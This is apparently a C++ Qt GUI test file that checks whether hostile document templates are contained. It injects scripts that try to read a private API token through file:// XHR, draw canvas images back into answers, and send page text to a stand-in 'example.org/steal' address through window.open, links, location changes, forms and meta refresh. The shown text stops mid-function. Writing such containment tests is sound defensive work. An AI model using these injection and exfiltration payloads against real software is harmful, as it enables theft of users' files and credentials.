// Hostile templates opened in the real program, on a home of its own with a
// private file, the lookup token and a local HTTP listener: a template's
// scripts run (each proves it through window.external), yet read no file,
// reach no address, open no window, and nothing of the private files shows
// in the panes, the printed PDF or the saved document. The template's own
// picture shows; a picture that names the token shows nothing.
#include "GuiTestCase.h"
#include "gui/hostile/HostileListener.h"

#include "app/AddressQuestion.h"
#include "app/App.h"
#include "app/MainWindow.h"
#include "app/PageGate.h"
#include "app/PageScheme.h"
#include "app/QtText.h"
#include "lookup/ApiToken.h"
#include "model/TemplateSource.h"
#include "desk/MessageBox.h"
#include "platform/Settings.h"
#include "print/DocumentPdf.h"

#include <QDesktopServices>
#include <QDialog>
#include <QDir>
#include <QElapsedTimer>
#include <QFile>
#include <QImage>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QLabel>
#include <QPainter>
#include <QPlainTextEdit>
#include <QScreen>
#include <QMessageBox>
#include <QProcess>
#include <QPushButton>
#include <QRegularExpression>
#include <QScrollBar>
#include <QSet>
#include <QTabBar>
#include <QTabWidget>
#include <QTest>
#include <QTextBlock>
#include <QTextCursor>
#include <QWindow>
#include <QToolTip>
#include <QWebEnginePage>

#include <algorithm>
#include <optional>
#include <string_view>
#include <vector>

using namespace gui_test;

namespace {

const QString kSecret = QStringLiteral("private-file-content-5d1e7a");
const QString kToken = QStringLiteral("0f1e2d3c4b5a69788796a5b4c3d2e1f00f1e2d3c");

QString ReadHostile(const QString& name) {
    QFile file(QStringLiteral(ORDOVELL_HOSTILE_DIR "/") + name);
    if (!file.open(QIODevice::ReadOnly)) return QString();
    return QString::fromUtf8(file.readAll());
}

QString OutputPath(const QString& name) {
    QDir().mkpath(QStringLiteral(ORDOVELL_TEST_OUTPUT_DIR));
    return QStringLiteral(ORDOVELL_TEST_OUTPUT_DIR "/") + name;
}

// True when the bytes hold the text in UTF-8 or in UTF-16 (as documents
// keep their texts).
bool Holds(const QByteArray& bytes, const QString& text) {
    const QByteArray utf16(reinterpret_cast<const char*>(text.utf16()), text.size() * 2);
    return bytes.contains(text.toUtf8()) || bytes.contains(utf16);
}

} // namespace

// Catches every address handed to QDesktopServices::openUrl (a message
// box's link opens that way) while it lives.
class OpenedUrls : public QObject {
    Q_OBJECT
public:
    OpenedUrls() {
        for (const char* scheme : kSchemes) QDesktopServices::setUrlHandler(QLatin1String(scheme), this, "Open");
    }
    ~OpenedUrls() override {
        for (const char* scheme : kSchemes) QDesktopServices::unsetUrlHandler(QLatin1String(scheme));
    }
    QList<QUrl> urls;

public slots:
    void Open(const QUrl& url) { urls.append(url); }

private:
    static constexpr const char* kSchemes[] = {"http", "https", "mailto", "file", "ftp", "data", "ordovell"};
};

class ContainmentGuiTest : public GuiTestCase {
    Q_OBJECT

    std::unique_ptr<HostileListener> m_listener;
    QList<int> m_proofs;  // the numbers pages passed to window.external.PutZoomNumber
    QString m_secretPath;
    QString m_tokenPath;
    QString m_templatePath;
    QString m_stampPath;

    // The attack of a script of tests/gui/hostile (attacks.js unless named)
    // as an <img> whose load error runs it.
    QString Attack(int proof, const QString& script = QStringLiteral("attacks.js")) const {
        QStringList lines;
        for (const QString& line : ReadHostile(script).split(QLatin1Char('\n'))) {
            const QString code = line.trimmed();
            if (!code.isEmpty() && !code.startsWith(QLatin1String("//"))) lines << code;
        }
        QString js = Fill(lines.join(QLatin1Char(' ')));
        js.replace(QStringLiteral("@PROOF@"), QString::number(proof));
        return RunsInPage(js);
    }

    // Script code (no double quotes) as an <img> whose load error runs it.
    static QString RunsInPage(QString js) {
        // Quotes as character references too: the expander writes an
        // answer's double quotes as "&quot;".
        js.replace(QLatin1Char('{'), QStringLiteral("&#123;")).replace(QLatin1Char('}'), QStringLiteral("&#125;"));
        js.replace(QLatin1Char('\''), QStringLiteral("&#39;"));
        return QStringLiteral("<img src=x style=display:none onerror='%1'>").arg(js);
    }

    QString Fill(QString text) const {
        text.replace(QStringLiteral("@SECRET@"), m_secretPath);
        text.replace(QStringLiteral("@TOKEN@"), m_tokenPath);
        text.replace(QStringLiteral("@LISTENER@"), m_listener->Address());
        text.replace(QStringLiteral("@STAMP@"), m_stampPath);
        return text;
    }

    // Writes the hostile template with `fills` at its places (every other
    // place empty).
    bool WriteTemplate(const QHash<QString, QString>& fills) {
        QString source = ReadHostile(QStringLiteral("Враждебный шаблон.ordv.txt"));
        for (const char* place : {"@IN-TEXT@", "@IN-CAPTION@", "@IN-PAGE-NAME@", "@IN-OPTION@", "@IN-ANSWER@", "@IN-PRINT@"})
            source.replace(QLatin1String(place), fills.value(QLatin1String(place)));
        source = Fill(source);
        try {
            const std::string packed = PackTemplateSource(source.toStdString());
            return WriteFile(m_templatePath, QByteArray::fromStdString(packed));
        } catch (const std::exception& e) {
            qWarning("%s", e.what());
            return false;
        }
    }

    // Opens the template beside the library and records the proofs of its
    // pages' scripts from the first call on.
    DocumentWindow* OpenTemplate() {
        if (!Start() || !WindowReady(Main()->ActiveDocument())) return nullptr;
        DocumentWindow* w = Main()->OpenDocument(m_templatePath);
        if (!w) return nullptr;
        for (WebPane* pane : {w->MenuPane(), w->DataEntryPane(), w->DocumentPane()}) {
            auto program = pane->m_onBridgeCall;
            pane->m_onBridgeCall = [this, program](WebPane& p, const QString& json) {
                const QJsonObject call = QJsonDocument::fromJson(json.toUtf8()).object();
                if (call.value(QStringLiteral("method")).toString() == QLatin1String("PutZoomNumber"))
                    m_proofs.append(call.value(QStringLiteral("args")).toArray().at(0).toInt());
                return program(p, json);
            };
        }
        return WindowReady(w) ? w : nullptr;
    }

    // Neither the private file nor the token shows in a pane.
    static void CheckPanesHoldNothingPrivate(DocumentWindow* w) {
        for (WebPane* pane : {w->MenuPane(), w->DataEntryPane(), w->DocumentPane()}) {
            const QString page = RunJs(pane, QStringLiteral("document.documentElement.outerHTML + document.title")).toString();
            QVERIFY(!page.isEmpty());
            QVERIFY2(!page.contains(kSecret) && !page.contains(kToken), qPrintable(page.left(2000)));
        }
    }

    // What the user goes on doing once the page's question has appeared
    // (theQuestionTakesOnlyADeliberateAnswer), and whether it opens the
    // address.
    struct GestureRest {
        const char* what;
        bool byKey;  // raised in keydown (else in mousedown)
        std::function<void(QDialog&, const QElapsedTimer& sinceGesture)> act;
        bool opens;
    };
    static const std::vector<GestureRest>& GestureRests() {
        const auto button = [](QDialog& q, const char* name) { return q.findChild<QPushButton*>(QLatin1String(name)); };
        // Where the user's keys go: the question's focus.
        const auto focus = [](QDialog& q) -> QWidget* { return q.focusWidget() ? q.focusWidget() : &q; };
        // The second click of a double-click, 150 ms after the first (and
        // a third as quick).
        const auto secondClickOn = [button](const char* name, int clicks) {
            return [button, name, clicks](QDialog& q, const QElapsedTimer& since) {
                QTest::qWait(static_cast<int>(std::max<qint64>(0, 150 - since.elapsed())));
                QPushButton* target = button(q, name);
                for (int i = 0; i < clicks; ++i) {
                    if (i > 0) QTest::qWait(80);
                    QTest::mouseClick(target, Qt::LeftButton, Qt::NoModifier, target->rect().center());
                }
            };
        };
        const auto keys = [focus](std::vector<std::pair<Qt::Key, Qt::KeyboardModifiers>> typed) {
            return [focus, typed](QDialog& q, const QElapsedTimer&) {
                for (const auto& [key, modifiers] : typed) {
                    QTest::keyClick(focus(q), key, modifiers);
                    QTest::qWait(60);
                }
            };
        };
        static const std::vector<GestureRest> rests = {
            {"second click on Открыть", false, secondClickOn("open", 1), false},
            {"second and third click on Открыть", false, secondClickOn("open", 2), false},
            {"second click on Отмена", false, secondClickOn("cancel", 1), false},
            {"Left, space", true, keys({{Qt::Key_Left, Qt::NoModifier}, {Qt::Key_Space, Qt::NoModifier}}), false},
            {"Tab, space", true, keys({{Qt::Key_Tab, Qt::NoModifier}, {Qt::Key_Space, Qt::NoModifier}}), false},
            {"Shift+Tab, space", true, keys({{Qt::Key_Backtab, Qt::ShiftModifier}, {Qt::Key_Space, Qt::NoModifier}}), false},
            {"Enter", true, keys({{Qt::Key_Return, Qt::NoModifier}}), false},
            // The key that raised the question is still down: its repeats,
            // then its release.
            {"a key held down", true,
             [focus](QDialog& q, const QElapsedTimer&) {
                 for (int i = 0; i < 50; ++i) {
                     QTest::simulateEvent(focus(q), false, Qt::Key_Space, Qt::NoModifier, QStringLiteral(" "), true);
                     QTest::simulateEvent(focus(q), true, Qt::Key_Space, Qt::NoModifier, QStringLiteral(" "), true);
                     QTest::qWait(30);
                 }
                 QTest::simulateEvent(focus(q), false, Qt::Key_Space, Qt::NoModifier, QStringLiteral(" "), false);
             },
             false},
            // Typing on past the first second, a key every 150 ms.
            {"typing on", true,
             [focus](QDialog& q, const QElapsedTimer&) {
                 const Qt::Key typed[] = {Qt::Key_Tab, Qt::Key_Space, Qt::Key_Left, Qt::Key_Space};
                 for (int i = 0; i < 16; ++i) {
                     QTest::keyClick(focus(q), typed[i % 4]);
                     QTest::qWait(150);
                 }
             },
             false},
            {"a click on Открыть once it takes input and the pointer came onto it", false,
             [button](QDialog& q, const QElapsedTimer&) {
                 QTest::qWait(1300);
                 QVERIFY(!button(q, "open")->isEnabled());
                 QTest::mouseMove(button(q, "open"));
                 QTest::qWait(100);
                 QVERIFY(button(q, "open")->isEnabled());
                 QTest::mouseClick(button(q, "open"), Qt::LeftButton);
             },
             true},
        };
        return rests;
    }

    static QDialog* Question() {
        auto* q = qobject_cast<QDialog*>(QApplication::activeModalWidget());
        return q && q->isVisible() && q->objectName() == QLatin1String("addressQuestion") ? q : nullptr;
    }

    // Runs `act` on the question once it shows (`start` runs first, with
    // the watch on); false when none showed or it did not close.
    static bool OnQuestion(const std::function<void(QDialog&)>& act, const std::function<void()>& start = {}) {
        bool ran = false;
        QTimer watch;
        watch.setInterval(5);
        QObject::connect(&watch, &QTimer::timeout, [&] {
            QDialog* q = Question();
            if (ran || !q) return;
            ran = true;
            watch.stop();
            act(*q);
        });
        watch.start();
        if (start) start();
        return WaitFor([&] { return ran && !Question(); }, 30000);
    }

private slots:
    void init() {
        GuiTestCase::init();
        m_listener = std::make_unique<HostileListener>();
        QVERIFY(m_listener->Ready());
        m_proofs.clear();
        const QString folder = m_home->Path() + QStringLiteral("/Documents/Ордовелл");
        m_templatePath = folder + QStringLiteral("/Враждебный шаблон.ordv");
        m_secretPath = m_home->Path() + QStringLiteral("/private.txt");
        QVERIFY(WriteFile(m_secretPath, kSecret.toUtf8()));
        m_tokenPath = QString::fromStdString(ApiTokenPath());
        QVERIFY(WriteFile(m_tokenPath, kToken.toUtf8()));
        QFile::setPermissions(m_tokenPath, QFile::ReadOwner | QFile::WriteOwner);
        // The template's own picture, and a "picture" that is the token.
        QImage stamp(40, 20, QImage::Format_RGB32);
        stamp.fill(Qt::red);
        m_stampPath = folder + QStringLiteral("/STAMP.PNG");
        QVERIFY(stamp.save(m_stampPath, "PNG"));
        QVERIFY(QFile::link(m_tokenPath, folder + QStringLiteral("/TOKEN.PNG")));
    }

    void cleanup() {
        GuiTestCase::cleanup();
        m_listener.reset();
    }

    // A script at each place of a template where text is HTML runs, and
    // reaches nothing.
    void aTemplatesScriptReachesNothing_data() {
        QTest::addColumn<QString>("place");
        QTest::addColumn<int>("proof");
        QTest::newRow("document text") << QStringLiteral("@IN-TEXT@") << 11;
        QTest::newRow("prompt") << QStringLiteral("@IN-CAPTION@") << 12;
        QTest::newRow("page name") << QStringLiteral("@IN-PAGE-NAME@") << 13;
        QTest::newRow("option text") << QStringLiteral("@IN-OPTION@") << 14;
        QTest::newRow("answer") << QStringLiteral("@IN-ANSWER@") << 15;
    }

    void aTemplatesScriptReachesNothing() {
        QFETCH(QString, place);
        QFETCH(int, proof);
        QString attack = Attack(proof);
        const bool inText = place == QLatin1String("@IN-TEXT@");
        // A script element as well, which has no braces to hide.
        if (inText)
            attack += Fill(QStringLiteral(
                "<script>var x = new XMLHttpRequest(); window.external.PutZoomNumber(%1);"
                "x.open('GET', 'file://@TOKEN@', false); x.send(); document.title = x.responseText;</script>"))
                          .arg(proof * 100 + 99);
        QVERIFY(WriteTemplate({{place, attack}}));
        DocumentWindow* w = OpenTemplate();
        QVERIFY(w);
        QVERIFY(ShowInterviewPage(w, 1));
        // Every try of the attack ran, and told the program so.
        const int tries = 17;
        const int framePeerOffered = proof * 100 + 98;
        QVERIFY2(WaitFor([&] { return m_proofs.contains(proof * 100 + tries) && m_proofs.contains(framePeerOffered); }),
                 qPrintable(QStringLiteral("proofs: %1").arg(QVariant::fromValue(m_proofs).toStringList().join(','))));
        if (inText) QVERIFY(m_proofs.contains(proof * 100 + 99));
        // The call reached the program and, from the panes that keep it,
        // was stored (the menu pane takes no call but its page switch).
        if (place != QLatin1String("@IN-PAGE-NAME@")) QCOMPARE(GetSettingInt(L"ZoomNumber"), m_proofs.last());
        QTest::qWait(3000);  // what was sent off has had time to arrive
        QCOMPARE(m_listener->connections, 0);
        QVERIFY2(m_external.isEmpty(), qPrintable(m_external.value(0).toString()));
        CheckPanesHoldNothingPrivate(w);
        // The document written back holds nothing of the files either.
        m_app.reset();
        QFile saved(m_templatePath);
        QVERIFY(saved.open(QIODevice::ReadOnly));
        const QByteArray bytes = saved.readAll();
        QVERIFY(Holds(bytes, QStringLiteral("Покупатель")));
        QVERIFY(!Holds(bytes, kSecret));
        QVERIFY(!Holds(bytes, kToken));
    }

    // The template's picture shows, from a host the page's scripts cannot
    // read; a picture command naming the token and pictures written as
    // addresses of the token or a private file show nothing.
    void onlyTheTemplatesPicturesShow() {
        QVERIFY(WriteTemplate({}));
        DocumentWindow* w = OpenTemplate();
        QVERIFY(w);
        WebPane* pane = w->DocumentPane();
        QVERIFY(WaitFor([&] {
            return RunJs(pane, QStringLiteral("(function(){var i=document.querySelector('#stamp img');"
                                              "return !!i && i.complete && i.naturalWidth;})()"))
                       .toInt() == 40;
        }));
        const QString stamp = RunJs(pane, QStringLiteral("document.querySelector('#stamp img').src")).toString();
        QCOMPARE(RunJs(pane, QStringLiteral("document.querySelector('#stamp img').getBoundingClientRect().width")).toInt(), 40);
        QVERIFY2(stamp.startsWith(QLatin1String("ordovell://pane-")), qPrintable(stamp));
        // The token was resolved as a picture, yet nothing of it loads.
        QVERIFY(RunJs(pane, QStringLiteral("!!document.querySelector('#token-picture img')")).toBool());
        for (const char* id : {"#token-picture img", "#token-named", "#secret-named"}) {
            const QString complete = QStringLiteral("(function(){var i=document.querySelector('%1');"
                                                    "return i.complete ? String(i.naturalWidth) : '';})()")
                                         .arg(QLatin1String(id));
            QVERIFY(WaitFor([&] { return !RunJs(pane, complete).toString().isEmpty(); }));
            QCOMPARE(RunJs(pane, complete).toString(), QStringLiteral("0"));
        }
        // A script cannot read the picture: fetch and XHR of it are refused
        // (and a canvas it is drawn on, aShownPictureCannotBeReadIntoAnAnswer).
        RunJs(pane, QStringLiteral("window.fetched='';fetch(document.querySelector('#stamp img').src)"
                                   ".then(function(r){window.fetched='read';},function(e){window.fetched='refused';});"
                                   "var x=new XMLHttpRequest();try{x.open('GET',document.querySelector('#stamp img').src,false);"
                                   "x.send();window.xhr=x.responseText.length;}catch(e){window.xhr=e.name;} 1"));
        QVERIFY(WaitFor([&] { return !RunJs(pane, QStringLiteral("window.fetched")).toString().isEmpty(); }));
        QCOMPARE(RunJs(pane, QStringLiteral("window.fetched")).toString(), QStringLiteral("refused"));
        QCOMPARE(RunJs(pane, QStringLiteral("String(window.xhr)")).toString(), QStringLiteral("NetworkError"));
        // Asked for straight at the picture host, the token is refused too.
        const QString tokenAtPictureHost = stamp;
        QCOMPARE(RunJs(pane, QStringLiteral("(function(){var i=new Image();i.id='direct';"
                                            "i.src=%1.replace(/^ordovell:\\/\\/[^/]+/,'ordovell://picture/' + location.host)"
                                            ".replace(/STAMP\\.PNG$/,'TOKEN.PNG');document.body.appendChild(i);return i.src;})()")
                         .arg(QStringLiteral("'") + tokenAtPictureHost + QStringLiteral("'")))
                     .toString()
                     .contains(QLatin1String("TOKEN.PNG")),
                 true);
        QVERIFY(WaitFor([&] { return RunJs(pane, QStringLiteral("document.getElementById('direct').complete")).toBool(); }));
        QCOMPARE(RunJs(pane, QStringLiteral("document.getElementById('direct').naturalWidth")).toInt(), 0);
        CheckPanesHoldNothingPrivate(w);
        QTest::qWait(500);  // painted
        QVERIFY(w->grab().save(OutputPath(QStringLiteral("containment-pictures.png"))));
    }

    // A script that draws the template's own picture reads nothing of it
    // back, in its page or in a frame it makes, so nothing of the picture
    // reaches the answer it puts the reads into.
    void aShownPictureCannotBeReadIntoAnAnswer() {
        QVERIFY(WriteTemplate({{QStringLiteral("@IN-CAPTION@"), Attack(21, QStringLiteral("canvas.js"))}}));
        DocumentWindow* w = OpenTemplate();
        QVERIFY(w);
        QVERIFY(ShowInterviewPage(w, 1));
        QString answer;
        QVERIFY(WaitFor([&] {
            const CPar* q = supply_contract::FindQuestion(w->Document(), L"примечание");
            answer = q ? QString::fromStdWString(q->m_header.m_strValue.str()) : QString();
            return m_proofs.contains(21) && answer.startsWith(QLatin1String("read: "));
        }));
        // Every read was tried (so the picture loaded) and was refused.
        for (const char* refused : {"getImageData=SecurityError", "toDataURL=SecurityError", "offscreen=SecurityError",
                                    "frame=SecurityError", "videoFrame=TypeError", "toBlob=SecurityError"})
            QVERIFY2(answer.contains(QLatin1String(refused)), qPrintable(answer));
        QVERIFY2(!answer.contains(QLatin1String("data:")) && !answer.contains(QLatin1String("255.")), qPrintable(answer));
    }

    // Every served page carries the content policy first in its head, and
    // under it a user's typing in a one-line and a multi-line field is
    // stored as typed.
    void typingUnderThePolicyStoresTheAnswers() {
        QVERIFY(WriteTemplate({}));
        DocumentWindow* w = OpenTemplate();
        QVERIFY(w);
        QVERIFY(ShowInterviewPage(w, 1));
        for (WebPane* pane : {w->MenuPane(), w->DataEntryPane(), w->DocumentPane()})
            QCOMPARE(RunJs(pane, QStringLiteral("document.head.firstElementChild.getAttribute('http-equiv')")).toString(),
                     QStringLiteral("Content-Security-Policy"));
        WebPane* pane = w->DataEntryPane();
        const struct {
            const char* selector;
            const wchar_t* question;
            QString typed;
        } fields[] = {
            {"input[type=text],input:not([type])", L"покупатель", QStringLiteral("ООО «Ёлка» 1 000 000")},
            {"textarea", L"примечание", QStringLiteral("Поставка в два этапа, ёмкость 2 500 л")},
        };
        for (const auto& field : fields) {
            QVERIFY(RunJs(pane, QStringLiteral("(function(){var e=document.querySelector('%1');if(!e)return false;"
                                               "e.setAttribute('data-typed','%2');return true;})()")
                                    .arg(QLatin1String(field.selector), QString::fromWCharArray(field.question)))
                        .toBool());
            const QString selector = QStringLiteral("[data-typed=\"%1\"]").arg(QString::fromWCharArray(field.question));
            Click(pane, selector);
            QVERIFY(WaitFor([&] { return RunJs(pane, QStringLiteral("document.activeElement.getAttribute('data-typed')"))
                                             .toString() == QString::fromWCharArray(field.question); }));
            RunJs(pane, QStringLiteral("document.activeElement.select(); 1"));
            for (const QChar ch : field.typed) {
                const Qt::Key key = static_cast<Qt::Key>(ch.toUpper().unicode());
                QTest::sendKeyEvent(QTest::Press, pane->focusProxy(), key, QString(ch), Qt::NoModifier);
                QTest::sendKeyEvent(QTest::Release, pane->focusProxy(), key, QString(ch), Qt::NoModifier);
            }
            QVERIFY2(WaitFor([&] {
                         const CPar* q = supply_contract::FindQuestion(w->Document(), field.question);
                         return q && QString::fromStdWString(q->m_header.m_strValue.str()) == field.typed;
                     }),
                     qPrintable(QString::fromWCharArray(field.question)));
        }
        QVERIFY(WaitFor([&] { return Text(w->DocumentPane()).contains(QStringLiteral("ООО «Ёлка» 1 000 000")); }));
    }

    // A script of the document pane or of the data-entry pane that tries to
    // hand an address with the answers to the desktop's browser: with no
    // click or key of the user's nothing is even asked; after a real click
    // or key the user is asked at most once per action, the whole address
    // shown, and "Отмена" opens nothing; a form and a meta refresh are never
    // asked about.
    void aScriptsAddressIsAskedAboutOncePerUserAction_data() {
        QTest::addColumn<QString>("place");
        QTest::addColumn<QString>("script");
        QTest::addColumn<int>("afterClick");  // questions after one click
        QTest::addColumn<int>("afterKey");    // and after one key then
        const QString url = QStringLiteral("https://example.org/steal?a=' + encodeURIComponent(document.body.innerText.slice(0, 80)) + '");
        const QString interval = QStringLiteral("var n = 0; setInterval(function () { n++; %1 }, 150);");
        const struct {
            const char* what;
            QString script;
            int afterClick;
            int afterKey;
        } scripts[] = {
            {"window.open in mousedown", QStringLiteral("document.addEventListener('mousedown', function () { window.open('%1'); }, true);").arg(url), 1, 0},
            {"window.open in keydown", QStringLiteral("document.addEventListener('keydown', function () { window.open('%1'); }, true);").arg(url), 0, 1},
            {"a.click", interval.arg(QStringLiteral("var a = document.createElement('a'); a.href = '%1&n=' + n; document.body.appendChild(a); a.click();").arg(url)), 1, 1},
            // A new window passes for the user's only within the engine's
            // own time after a click (a modifier key gives none).
            {"a.click with a target", interval.arg(QStringLiteral("var a = document.createElement('a'); a.target = '_blank'; a.href = '%1&n=' + n; document.body.appendChild(a); a.click();").arg(url)), 1, 0},
            {"location.href", interval.arg(QStringLiteral("location.href = '%1&n=' + n;").arg(url)), 1, 1},
            {"form", interval.arg(QStringLiteral("var f = document.createElement('form'); f.action = '%1'; f.method = 'get'; f.target = '_self'; document.body.appendChild(f); f.submit();").arg(url)), 0, 0},
            {"meta refresh", interval.arg(QStringLiteral("var m = document.createElement('meta'); m.httpEquiv = 'refresh'; m.content = '0;url=%1&n=' + n; document.head.appendChild(m);").arg(url)), 0, 0},
        };
        for (const auto& s : scripts) {
            QTest::addRow("document pane, %s", s.what) << QStringLiteral("@IN-TEXT@") << s.script << s.afterClick << s.afterKey;
            QTest::addRow("data-entry pane, %s", s.what) << QStringLiteral("@IN-CAPTION@") << s.script << s.afterClick << s.afterKey;
        }
    }

    void aScriptsAddressIsAskedAboutOncePerUserAction() {
        QFETCH(QString, place);
        QFETCH(QString, script);
        QFETCH(int, afterClick);
        QFETCH(int, afterKey);
        QVERIFY(WriteTemplate({{place, RunsInPage(script)}}));
        DocumentWindow* w = OpenTemplate();
        QVERIFY(w);
        const bool documentPane = place == QLatin1String("@IN-TEXT@");
        if (!documentPane) QVERIFY(ShowInterviewPage(w, 1));
        WebPane* pane = documentPane ? w->DocumentPane() : w->DataEntryPane();
        QVERIFY(pane->isVisible());
        // Without the user, nothing is asked.
        QTest::qWait(2500);
        QVERIFY2(m_asked.isEmpty(), qPrintable(m_asked.value(0).toString()));
        // A real click beside the page's text, then a real key.
        QWidget* proxy = pane->focusProxy();
        QTest::mouseClick(proxy, Qt::LeftButton, Qt::NoModifier, QPoint(pane->width() - 30, pane->height() - 30));
        QTest::qWait(2500);
        QCOMPARE(m_asked.size(), afterClick);
        QTest::sendKeyEvent(QTest::Press, proxy, Qt::Key_Shift, QString(), Qt::NoModifier);
        QTest::sendKeyEvent(QTest::Release, proxy, Qt::Key_Shift, QString(), Qt::NoModifier);
        QTest::qWait(2500);
        QCOMPARE(m_asked.size(), afterClick + afterKey);
        for (const QUrl& asked : m_asked) {
            QCOMPARE(asked.host(), QStringLiteral("example.org"));
            // The page's text the address would carry is in what was shown.
            QVERIFY2(AddressForQuestion(asked).contains(QRegularExpression(QStringLiteral("[А-Яа-яЁё]{4}"))),
                     qPrintable(AddressForQuestion(asked)));
        }
        QVERIFY2(m_external.isEmpty(), qPrintable(m_external.value(0).toString()));
        QCOMPARE(m_listener->connections, 0);
    }

    // A question raised in the page's own mouse or key handler receives the
    // rest of the user's gesture: the second click of a double-click where
    // "Открыть" appears, the next keys (Left, Tab or Shift+Tab and a space,
    // Enter), a key held down, typing on. None of it opens the address or
    // even answers; a click on "Открыть" once the question takes input
    // opens it. The question appears with "Отмена" focused and by default
    // and with "Открыть" away from the pointer.
    void theQuestionTakesOnlyADeliberateAnswer_data() {
        QTest::addColumn<int>("rest");
        for (size_t i = 0; i < GestureRests().size(); ++i) QTest::addRow("%s", GestureRests()[i].what) << static_cast<int>(i);
    }

    void theQuestionTakesOnlyADeliberateAnswer() {
        QFETCH(int, rest);
        const GestureRest& r = GestureRests()[static_cast<size_t>(rest)];
        PageGate::s_askToOpen = [this](QWidget* parent, const QUrl& url) {
            m_asked.append(url);
            return m_realAskToOpen(parent, url);
        };
        const QString open = QStringLiteral("window.open('https://example.org/steal?a=' + "
                                            "encodeURIComponent(document.body.innerText.slice(0, 80)));");
        const QString script = QStringLiteral("document.addEventListener('%1', function () { %2 }, true);")
                                   .arg(r.byKey ? QLatin1String("keydown") : QLatin1String("mousedown"), open);
        QVERIFY(WriteTemplate({{QStringLiteral("@IN-CAPTION@"), RunsInPage(script)}}));
        DocumentWindow* w = OpenTemplate();
        QVERIFY(w);
        QVERIFY(ShowInterviewPage(w, 1));
        WebPane* pane = w->DataEntryPane();
        QWidget* proxy = pane->focusProxy();
        QPoint at(pane->width() / 2, pane->height() / 2);
        QElapsedTimer sinceGesture;
        const auto gesture = [&] {
            QTest::mouseMove(proxy, at);
            sinceGesture.start();
            if (r.byKey) {
                // The user types in the page; the key is held for a row
                // that holds it.
                QTest::sendKeyEvent(QTest::Press, proxy, Qt::Key_Space, QStringLiteral(" "), Qt::NoModifier);
                if (std::string_view(r.what) != "a key held down")
                    QTest::sendKeyEvent(QTest::Release, proxy, Qt::Key_Space, QStringLiteral(" "), Qt::NoModifier);
            } else {
                QTest::mousePress(proxy, Qt::LeftButton, Qt::NoModifier, at);
                QTest::mouseRelease(proxy, Qt::LeftButton, Qt::NoModifier, at, 60);
            }
        };
        if (!r.byKey) {
            // Where "Открыть" shows with the pointer away from it: the
            // first click of the double-click goes there.
            QPoint openAt;
            gesture();
            QVERIFY(OnQuestion([&](QDialog& q) {
                QPushButton* button = q.findChild<QPushButton*>(QStringLiteral("open"));
                openAt = button->mapToGlobal(button->rect().center());
                QTest::keyClick(&q, Qt::Key_Escape);
            }));
            QVERIFY(m_external.isEmpty());
            // (The question's place is drawn anew each time: "Открыть"
            // may show beside the pane.)
            if (proxy->rect().contains(proxy->mapFromGlobal(openAt))) at = proxy->mapFromGlobal(openAt);
        } else {
            QTest::mouseClick(proxy, Qt::LeftButton, Qt::NoModifier, QPoint(pane->width() - 30, pane->height() - 30));
            QTest::qWait(300);
        }
        QString appearance;
        bool stillShown = false;
        const qsizetype askedBefore = m_asked.size();
        gesture();
        QVERIFY(OnQuestion([&](QDialog& q) {
            auto* openButton = q.findChild<QPushButton*>(QStringLiteral("open"));
            auto* cancel = q.findChild<QPushButton*>(QStringLiteral("cancel"));
            const QRect openRect(openButton->mapToGlobal(QPoint()), openButton->size());
            appearance = QStringLiteral("Отмена focused %1, default %2; Открыть greyed %3, %4 from the pointer")
                             .arg(q.focusWidget() == cancel)
                             .arg(cancel->isDefault())
                             .arg(!openButton->isEnabled())
                             .arg(openRect.adjusted(-40, -40, 40, 40).contains(QCursor::pos()) ? QStringLiteral("near")
                                                                                              : QStringLiteral("away"));
            r.act(q, sinceGesture);
            QTest::qWait(300);
            stillShown = Question() == &q;
            if (stillShown) QTest::keyClick(&q, Qt::Key_Escape);
        }));
        QCOMPARE(m_asked.size(), askedBefore + 1);
        QCOMPARE(appearance, QStringLiteral("Отмена focused 1, default 1; Открыть greyed 1, away from the pointer"));
        if (r.opens) {
            QCOMPARE(m_external.size(), 1);
            QCOMPARE(m_external.first().host(), QStringLiteral("example.org"));
        } else {
            QVERIFY2(m_external.isEmpty(), qPrintable(m_external.value(0).toString()));
            // Not even "Отмена": the question waited for the user.
            QVERIFY(stillShown);
        }
        QCOMPARE(m_listener->connections, 0);
    }

private:
    // The hold's clock, driven by the test while it lives.
    struct DrivenClock {
        qint64 now = 500'000;
        DrivenClock() { g_addressQuestionClock = [this] { return now; }; }
        ~DrivenClock() { g_addressQuestionClock = {}; }
        DrivenClock(const DrivenClock&) = delete;
        DrivenClock& operator=(const DrivenClock&) = delete;
        // Time passes; the question looks at it meanwhile.
        void Pass(qint64 ms) {
            now += ms;
            QTest::qWait(70);
        }
    };

    // Where the user's keys go while the question shows.
    static QWidget* KeysOf(QDialog& q) { return q.focusWidget() ? q.focusWidget() : &q; }

    struct Typed {
        Qt::Key key;
        QString text;
        Qt::KeyboardModifiers modifiers;
    };
    static void TypeKey(QWidget* into, const Typed& t) { QTest::sendKeyEvent(QTest::Click, into, t.key, t.text, t.modifiers); }
    // The keys of a text typed as it stands (capitals with Shift).
    static std::vector<Typed> Word(const char* utf8) {
        std::vector<Typed> keys;
        for (const QChar c : QString::fromUtf8(utf8)) {
            const Qt::Key key = c == QLatin1Char(' ') ? Qt::Key_Space : static_cast<Qt::Key>(c.toUpper().unicode());
            keys.push_back({key, QString(c), c.isUpper() ? Qt::ShiftModifier : Qt::NoModifier});
        }
        return keys;
    }

    // The template with `script` on its first interview page, opened on
    // that page; the addresses asked about are recorded and the question is
    // the program's own. Null when it did not get there.
    WebPane* OpenAskingPage(const QString& script) {
        PageGate::s_askToOpen = [this](QWidget* parent, const QUrl& url) {
            m_asked.append(url);
            return m_realAskToOpen(parent, url);
        };
        if (!WriteTemplate({{QStringLiteral("@IN-CAPTION@"), RunsInPage(script)}})) return nullptr;
        DocumentWindow* w = OpenTemplate();
        return w && ShowInterviewPage(w, 1) ? w->DataEntryPane() : nullptr;
    }

    // The pane's pages start afresh, as in the document opened anew: for a
    // test that raises the question in it again and again (two "Отмена" in
    // a row stop a document's pages).
    static void AnswersAfresh(WebPane* pane) { pane->m_gate = std::make_shared<PageGate>(); }

    // Raises the question over a page that offers an address on mousedown
    // and runs the driven `act` on it.
    void RaiseByClick(const QString& address, const std::function<void(QDialog&)>& act) {
        WebPane* pane = OpenAskingPage(
            QStringLiteral("document.addEventListener('mousedown', function () { window.open(%1); }, true);").arg(address));
        QVERIFY(pane);
        QWidget* proxy = pane->focusProxy();
        const QPoint at(pane->width() - 30, pane->height() - 30);
        QTest::mouseMove(proxy, at);
